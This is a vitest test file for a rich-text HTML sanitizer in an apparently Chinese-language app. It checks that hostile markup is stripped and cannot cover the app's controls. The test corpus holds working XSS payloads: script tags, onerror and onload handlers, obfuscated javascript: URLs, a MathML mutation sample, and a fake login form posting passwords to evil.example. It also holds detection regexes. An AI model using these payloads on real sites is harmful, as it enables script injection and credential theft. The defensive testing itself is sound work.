// @vitest-environment node
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { openHarness, type Harness } from '../../../support/richTextHarness';

// Server HTML as an attacker could send it, next to ordinary content that must survive.
const hostile = `
<p id="keep" style="color: red;">商品<b>介绍</b></p>
<script>window.__pwned = 1</script>
<img src="x" onerror="window.__pwned = 2">
<img src="https://cdn.example.com/a.jpg" srcset="javascript:alert(1) 2x" width="800" height="600">
<img src="/uploads/b.png">
<img src="data:image/svg+xml;base64,PHN2Zy8+">
<a href="javascript:window.__pwned = 3">坏链接</a>
<a href="java&#x09;script:alert(1)">藏起来的坏链接</a>
<a href=" JAVASCRIPT:alert(1)">大写</a>
<a href="vbscript:msgbox(1)">vb</a>
<a href="https://example.com/x" target="_top" onclick="steal()">好链接</a>
<a href="/pages/index/index">站内</a>
<svg><a xlink:href="javascript:alert(1)"><text>svg</text></a><animate onbegin="alert(1)"/></svg>
<iframe src="https://evil.example"></iframe>
<form action="javascript:alert(1)"><button formaction="javascript:alert(2)">提交</button></form>
<style>body { display: none }</style>
<div onmouseover="alert(1)">悬停</div>
<math><mtext><table><mglyph><style><img src=x onerror="window.__pwned = 4"></style></mglyph></table></mtext></math>
`;

/**
 * What show reads back from the page. Everything is a string, number or null, because DOM nodes
 * cannot be handed from the browser page to the test.
 */
interface Shown {
  tags: string[];
  attributes: string[];
  /**
   * One entry for each img element, null where the element stayed but its src was removed.
   */
  images: (string | null)[];
  /**
   * Text, href, target and rel in that order. A null means that the attribute is missing, so a
   * link that lost its address reads ['vb', null, null, null].
   */
  links: [string, string | null, string | null, string | null][];
  /**
   * Outer HTML of the element with the id keep, or an empty string if it did not survive.
   */
  keep: string;
  text: string;
  imageWidths: number[];
  pwned: unknown;
}

let h: Harness;
beforeAll(async () => {
  // One browser page serves all cases in turn. The helpers below replace its body each time, but
  // its window object stays the same.
  h = await openHarness();
}, 60_000);
afterAll(async () => {
  // If opening the harness failed, h was never set; the optional call keeps that first error from
  // being followed by a second one.
  await h?.close();
});

/** Mounts the rich-text component in a 300 px wide box and reads back what it shows. */
async function show(html: string): Promise<Shown> {
  // The function runs inside the browser page, not in the test process, so it cannot reach
  // anything in this module. The html has to be passed in as an argument.
  return h.page.evaluate(async (html) => {
    document.body.innerHTML = '<div id="box" style="width:300px"></div>';
    const box = document.getElementById('box')!;
    (window as any).Harness.mountRichText(box, html);
    // Gives the component time to draw, and image errors and other handlers time to fire, before
    // anything is read.
    await new Promise((r) => setTimeout(r, 50));
    // Selects only what lies inside the rich text's element; the element itself is not listed.
    const all = Array.from(box.querySelectorAll('.rich-text *'));
    return {
      tags: all.map((e) => e.tagName.toLowerCase()),
      attributes: all.flatMap((e) => Array.from(e.attributes).map((a) => `${a.name}=${a.value}`)),
      images: Array.from(box.querySelectorAll('img')).map((i) => i.getAttribute('src')),
      links: Array.from(box.querySelectorAll('a')).map(
        (a) => [a.textContent ?? '', a.getAttribute('href'), a.getAttribute('target'), a.getAttribute('rel')] as [string, string | null, string | null, string | null],
      ),
      keep: box.querySelector('#keep')?.outerHTML ?? '',
      text: box.textContent ?? '',
      imageWidths: Array.from(box.querySelectorAll('img')).map((i) => i.getBoundingClientRect().width),
      pwned: (window as any).__pwned,
    };
  }, html);
}


// Server HTML in a page laid out like the app's: a fixed title bar with its back control above the
// rich text's box and a fixed comment bar with a like control below it, as the detail pages have.
interface Placed {
  /**
   * Lower-case names of the elements inside the rich text, in document order. The attributes below
   * are flattened into name=value strings, so one pattern can test both parts.
   */
  tags: string[];
  attributes: string[];
  styles: string[];
  pwned: unknown;
  /** Controls that a tap on their centre would not reach. */
  coveredControls: string[];
  /** Points outside the box where a tap would land on something the rich text painted. */
  escapedPoints: number;
  text: string;
}

/**
 * Sets html in the laid-out page and probes it as taps would. The tags, attributes and styles show
 * what the cleaning let through; the covered controls and escaped points show what the layout does
 * with it. With raw set the component is mounted empty and the markup goes past the cleaning, so
 * the last two results then speak for the box alone.
 */
async function place(html: string, opts: { raw?: boolean } = {}): Promise<Placed> {
  return h.page.evaluate(
    async ({ html, raw }) => {
      document.body.style.margin = '0';
      // The bars have low z-index values, 5 and 20, so a block that got out of the box with a high
      // one would cover them. The app-overlay rule is a full-screen layer: content that kept this
      // class name would cover the page without any style of its own.
      document.body.innerHTML = `
        <style>.app-overlay { position: fixed; inset: 0; z-index: 9999; background: red; }</style>
        <header id="bar" style="position: fixed; top: 0; left: 0; right: 0; height: 44px; z-index: 5; background: #fff">
          <button id="back" style="width: 40px; height: 40px">返回</button>
        </header>
        <main style="padding: 60px 20px 80px">
          <div id="box" style="width: 300px"></div>
        </main>
        <footer id="foot" style="position: fixed; bottom: 0; left: 0; right: 0; height: 50px; z-index: 20; background: #fff">
          <button id="like" style="width: 40px; height: 40px">赞</button>
          <input id="comment" placeholder="发表评论" style="width: 200px; height: 30px">
        </footer>`;
      const box = document.getElementById('box')!;
      (window as any).Harness.mountRichText(box, raw ? '' : html);
      await new Promise((r) => setTimeout(r, 30));
      const rich = box.querySelector('.rich-text')!;
      // A markup the cleaning missed, placed as is: the box alone must still hold it.
      if (raw) rich.innerHTML = html;
      await new Promise((r) => setTimeout(r, 30));
      const all = Array.from(rich.querySelectorAll('*'));
      // elementFromPoint gives the topmost element that a tap at this point would reach, or null
      // outside the viewport. The rich text's own element does not count, only something inside it
      // does.
      const inRich = (x: number, y: number) => {
        const hit = document.elementFromPoint(x, y);
        return !!hit && rich.contains(hit) && hit !== rich;
      };
      // Probes each control at its centre: one that starts at 0 and is 40 px wide is tested at x =
      // 20. If anything else is hit there, the control's id goes into the list.
      const covered = ['back', 'like', 'comment'].filter((id) => {
        const r = document.getElementById(id)!.getBoundingClientRect();
        const hit = document.elementFromPoint(r.left + r.width / 2, r.top + r.height / 2);
        return hit?.id !== id;
      });
      // Measured after the content is in place, so a box that grew with its content is taken at
      // its full size.
      const b = rich.getBoundingClientRect();
      let escaped = 0;
      // Samples the viewport every 23 px in both directions, at 2, 25, 48 and so on. A visible
      // block of 23 by 23 px lying between the first and the last points cannot slip through.
      for (let x = 2; x < innerWidth; x += 23) {
        for (let y = 2; y < innerHeight; y += 23) {
          // The left and top edges belong to the box, the right and bottom ones do not. For a box
          // from 20 to 320, x = 319 is inside and x = 320 is outside.
          const inside = x >= b.left && x < b.right && y >= b.top && y < b.bottom;
          if (!inside && inRich(x, y)) escaped += 1;
        }
      }
      return {
        tags: all.map((e) => e.tagName.toLowerCase()),
        attributes: all.flatMap((e) => Array.from(e.attributes).map((a) => `${a.name}=${a.value}`)),
        styles: all.map((e) => e.getAttribute('style') ?? '').filter(Boolean),
        pwned: (window as any).__pwned,
        coveredControls: covered,
        escapedPoints: escaped,
        text: rich.textContent ?? '',
      };
    },
    { html, raw: !!opts.raw },
  );
}

/**
 * Compared with the lower-case names that place returns, so entries must be lower case as well;
 * foreignObject in its SVG spelling would never match.
 */
const PASSIVE_TAGS = ['script', 'style', 'iframe', 'object', 'embed', 'form', 'input', 'button', 'select', 'option', 'textarea', 'fieldset', 'label', 'dialog', 'foreignobject'];

// What a hostile post or article body may hold; none of it may run, load, collect or cover.
const corpus: [string, string][] = [
  ['a script element', '<p>正文</p><script>window.__pwned = 1</script>'],
  ['event handlers', '<img src="x" onerror="window.__pwned = 1"><div onclick="window.__pwned = 2" onmouseover="window.__pwned = 3">悬停</div>'],
  ['javascript: addresses', '<a href="javascript:window.__pwned = 1">a</a><a href="jav&#x09;ascript:alert(1)">b</a><img src=" JAVASCRIPT:alert(1)">'],
  ['data: addresses', '<img src="data:image/svg+xml;base64,PHN2Zy8+"><a href="data:text/html,&lt;script&gt;alert(1)&lt;/script&gt;">d</a><video poster="data:image/png;base64,AAAA"></video>'],
  ['addresses inside styles', '<div style="background-image: url(javascript:alert(1)); color: blue">a</div><div style="background: url(\'data:image/png;base64,AAAA\')">b</div>'],
  ['a style element', '<style>* { display: none !important } body::after { content: "x"; position: fixed; inset: 0 }</style><p>正文</p>'],
  ['a fixed overlay over the whole screen', '<div style="position: fixed; inset: 0; z-index: 99999; background: rgba(255, 0, 0, 0.9)">全屏遮罩</div>'],
  ['a fixed overlay marked important', '<div style="position: fixed !important; top: 0 !important; left: 0; width: 100vw; height: 100vh; z-index: 2147483647 !important; background: red">全屏</div>'],
  ['an absolute overlay', '<div style="position: absolute; top: -100px; left: -50px; width: 3000px; height: 3000px; z-index: 99999; background: red">绝对定位</div>'],
  ['a sticky block', '<div style="position: sticky; top: 0; z-index: 999; height: 2000px; background: red">粘住</div>'],
  ['a raised relative block', '<div style="position: relative; top: -300px; z-index: 99999; height: 3000px; background: red">上移</div>'],
  ['negative margins', '<div style="margin: -400px 0 0 -400px; width: 3000px; height: 3000px; background: red">负边距</div><p style="margin-top: calc(0px - 100vh)">c</p>'],
  ['a transform that moves it out', '<div style="transform: translate(-200px, -200px) scale(20); background: red">放大</div>'],
  ['the app\'s own overlay class', '<div class="app-overlay">借用样式</div>'],
  ['an open dialog', '<dialog open style="inset: 0; z-index: 99999; width: 100vw; height: 100vh">对话框</dialog>'],
  [
    'a fake sign-in form',
    '<form action="https://evil.example/steal" method="post" style="position: fixed; inset: 0; z-index: 99999; background: #fff">' +
      '<fieldset><legend>请重新登录</legend><label>手机号 <input name="mobile"></label><input type="password" name="password" placeholder="请输入密码">' +
      '<select name="x"><option>1</option></select><textarea name="t">备注</textarea><button formaction="https://evil.example">登录</button></fieldset></form>',
  ],
  ['iframes, objects and embeds', '<iframe src="https://evil.example" style="position: fixed; inset: 0"></iframe><object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x.swf">'],
  [
    'SVG with script',
    '<svg width="100" height="100" onload="window.__pwned = 1"><script>window.__pwned = 2</script><a xlink:href="javascript:alert(1)"><text y="20">svg</text></a>' +
      '<animate onbegin="window.__pwned = 3" attributeName="x" dur="1s"/><foreignObject width="100" height="100"><div style="position: fixed; inset: 0; z-index: 99999; background: red">f</div></foreignObject></svg>',
  ],
  ['a positioned SVG', '<svg style="position: fixed; top: 0; left: 0; width: 100vw; height: 100vh; z-index: 999999"><rect width="100%" height="100%" fill="red"/></svg>'],
  ['mutation through MathML', '<math><mtext><table><mglyph><style><img src=x onerror="window.__pwned = 4"></style></mglyph></table></mtext></math>'],
];

describe('rich text in its box', () => {
  // Each sample is judged twice. The patterns look at what is left in the markup, and the two
  // layout checks at the end catch a cover that none of the patterns describes.
  it.each(corpus)('%s: nothing runs, nothing collects, the app\'s controls still take taps', async (_name, html) => {
    const placed = await place(html);
    // The samples write to window.__pwned when their code runs. Nothing here resets it, so code
    // that fires late still shows up in a later case.
    expect(placed.pwned).toBeUndefined();
    // Comparing the filtered list with an empty one, instead of testing a boolean, makes a failure
    // print the names that got through.
    expect(placed.tags.filter((t) => PASSIVE_TAGS.includes(t))).toEqual([]);
    // Matched at the start of name=value. The first part catches handlers such as onclick, and
    // class= is refused because content could borrow the app's own classes with it, as the
    // app-overlay sample tries to.
    expect(placed.attributes.filter((a) => /^(on|class=|popover|formaction|action)/i.test(a))).toEqual([]);
    // White space is taken out first because browsers ignore tabs and line breaks inside an
    // address. The sample's jav&#x09;ascript: holds a tab after parsing and is recognised only
    // once that is gone.
    expect(placed.attributes.filter((a) => /(java|vb)script:|data:/i.test(a.replace(/\s/g, '')))).toEqual([]);
    // A relative position is left out on purpose of the pattern, since articles may keep it. The
    // margin part matches a minus sign right after the colon, as in margin: -400px 0 0 -400px, and
    // url( is refused whatever address it holds.
    expect(placed.styles.filter((s) => /position:\s*(fixed|absolute|sticky)|z-index|margin[a-z-]*:\s*-|url\(/i.test(s))).toEqual([]);
    expect(placed.coveredControls).toEqual([]);
    expect(placed.escapedPoints).toBe(0);
  });

  it.each([
    ['a fixed overlay', '<div style="position: fixed; inset: 0; z-index: 99999; background: red">x</div>'],
    ['an absolute overlay', '<div style="position: absolute; top: -100px; left: -100px; width: 3000px; height: 3000px; z-index: 99999; background: red">x</div>'],
    ['a sticky block', '<div style="position: sticky; top: 0; z-index: 999; height: 2000px; background: red">x</div>'],
    ['negative margins', '<div style="margin: -400px 0 0 -400px; width: 3000px; height: 3000px; background: red">x</div>'],
    ['the app\'s overlay class', '<div class="app-overlay">x</div>'],
  ])('the box alone still holds %s that the cleaning missed', async (_name, html) => {
    // Only the layout is checked here. The markup is still there in full, so the patterns of the
    // case above would find it.
    const placed = await place(html, { raw: true });
    expect(placed.coveredControls).toEqual([]);
    expect(placed.escapedPoints).toBe(0);
  });

  it('keeps the formatting articles use: colours, sizes, alignment, margins, pictures and videos', async () => {
    const article =
      '<h3 style="text-align: center; color: rgb(45, 204, 112);">标题</h3>' +
      '<p style="font-size: 18px; color: rgb(255, 0, 0); margin: 12px 0px 8px; text-indent: 2em; background-color: rgb(255, 255, 0);">第一段<strong>加粗</strong><span style="font-size: 12px;">小字</span></p>' +
      '<p style="text-align: right; position: relative; left: 4px;">右对齐</p>' +
      '<div style="margin-top: 10px"><img style="max-width:100%" src="https://cdn.example.com/a.jpg" alt="图"></div>' +
      '<video src="https://cdn.example.com/v.mp4" controls poster="/uploads/p.jpg"></video>' +
      '<table border="1"><tr><td style="padding: 4px;">格</td></tr></table>';
    const placed = await place(article);
    // The styles come back in normalised form: max-width:100% gains a space and a semicolon, and
    // margin-top: 10px its semicolon. The relative position with its 4 px shift stays, unlike the
    // fixed, absolute and sticky ones above.
    expect(placed.styles).toEqual([
      'text-align: center; color: rgb(45, 204, 112);',
      'font-size: 18px; color: rgb(255, 0, 0); margin: 12px 0px 8px; text-indent: 2em; background-color: rgb(255, 255, 0);',
      'font-size: 12px;',
      'text-align: right; position: relative; left: 4px;',
      'margin-top: 10px;',
      'max-width: 100%;',
      'padding: 4px;',
    ]);
    // The article has no tbody; the HTML parser adds it around the row. The missing tbody in the
    // source is therefore no mistake to correct here.
    expect(placed.tags).toEqual(['h3', 'p', 'strong', 'span', 'p', 'div', 'img', 'video', 'table', 'tbody', 'tr', 'td']);
    // Only these entries are required, others may stand beside them. A boolean attribute has an
    // empty value, so controls reads as controls= in this form.
    expect(placed.attributes).toEqual(
      expect.arrayContaining(['src=https://cdn.example.com/a.jpg', 'src=https://cdn.example.com/v.mp4', 'controls=', 'poster=/uploads/p.jpg']),
    );
    // textContent joins the pieces without separators, so a piece lost or moved would change this
    // one string.
    expect(placed.text).toBe('标题第一段加粗小字右对齐格');
  });

  it('keeps the text of dropped form controls as text', async () => {
    const placed = await place('<form><label>手机号<input></label><button>登录</button></form>');
    // The controls go but their text stays in its old order: the label leaves 手机号, the button 登录,
    // and the input has no text to leave.
    expect(placed.tags).toEqual([]);
    expect(placed.text).toBe('手机号登录');
  });
});

describe('rich text', () => {
  it('removes scripts, handlers, style sheets, frames and foreign-scheme addresses', async () => {
    const shown = await show(hostile);
    expect(shown.tags.filter((t) => ['script', 'iframe', 'style', 'mglyph'].includes(t))).toEqual([]);
    expect(shown.attributes.filter((a) => /^on/i.test(a))).toEqual([]);
    expect(shown.attributes.filter((a) => /(java|vb)script:|data:/i.test(a.replace(/\s/g, '')))).toEqual([]);
    // No srcset may remain at all. In the sample it holds a javascript: entry next to an ordinary
    // src, so a check of src alone would miss it.
    expect(shown.attributes.filter((a) => a.startsWith('srcset'))).toEqual([]);
    // The samples write different numbers, so a failure names its source: 1 is the script element,
    // 2 the image's error handler, 3 the link and 4 the image hidden in the MathML.
    expect(shown.pwned).toBeUndefined();
  });

  it('keeps ordinary content with http(s) and relative addresses', async () => {
    const shown = await show(hostile);
    // An exact comparison: the id, the inline colour and the nested bold text must come through
    // unchanged.
    expect(shown.keep).toBe('<p id="keep" style="color: red;">商品<b>介绍</b></p>');
    // The fourth image had a data: address, so its element stays without a src. The slice leaves
    // open whether the MathML sample ends in one more image.
    expect(shown.images.slice(0, 4)).toEqual(['x', 'https://cdn.example.com/a.jpg', '/uploads/b.png', null]);
    // A refused address takes away the href but leaves the link and its text. The outside link
    // asked for _top and gets _blank with a rel instead, while the path within the site gets
    // neither. The last entry comes from the link inside the SVG.
    expect(shown.links).toEqual([
      ['坏链接', null, null, null],
      ['藏起来的坏链接', null, null, null],
      ['大写', null, null, null],
      ['vb', null, null, null],
      ['好链接', 'https://example.com/x', '_blank', 'noopener noreferrer'],
      ['站内', '/pages/index/index', null, null],
      ['svg', null, null, null],
    ]);
    // The div loses its handler, not its text.
    expect(shown.text).toContain('悬停');
  });

  it('fits wide pictures into the width', async () => {
    const shown = await show('<img src="https://cdn.example.com/a.jpg" width="800" height="600" style="width: 800px">');
    // The box that show builds is 300 px wide, so the 800 px asked for by both the width attribute
    // and the inline style have to give way.
    expect(shown.imageWidths).toEqual([300]);
  });

  it.each([null, undefined, ''])('shows nothing for %j', async (html) => {
    // The cast only satisfies the type checker; null and undefined go in as they are and must
    // leave an empty box, not the words null or undefined.
    const shown = await show(html as string);
    expect(shown.tags).toEqual([]);
    expect(shown.text).toBe('');
  });

  // Of the schemes listed, only http and https pass, in capitals too, together with addresses that
  // have no scheme: paths, a host after two slashes, a fragment. The control character and the
  // line break matter because browsers drop them when they read an address, so both of those
  // entries would act as javascript:. Harmless-looking schemes such as mailto: are refused as
  // well.
  it.each([
    ['https://a.example/x', true],
    ['HTTP://a.example', true],
    ['/uploads/a.png', true],
    ['images/a.png', true],
    ['//cdn.example/a.png', true],
    ['#top', true],
    ['javascript:alert(1)', false],
    ['\u0001javascript:alert(1)', false],
    ['jav\nascript:alert(1)', false],
    ['data:text/html,<b>', false],
    ['mailto:a@b.c', false],
    ['blob:https://a.example/1', false],
  ])('address %j allowed: %s', async (url, ok) => {
    expect(await h.page.evaluate((u) => (window as any).Harness.isSafeContentUrl(u), url)).toBe(ok);
  });

  it('turns plain text with markup characters into text', async () => {
    // A < followed by a space starts no tag in HTML, so the parser keeps it as text. Writing the
    // result out as HTML then escapes it and the ampersand.
    expect(await h.page.evaluate(() => (window as any).Harness.sanitizeHtml('1 < 2 & 3'))).toBe('1 &lt; 2 &amp; 3');
  });
});
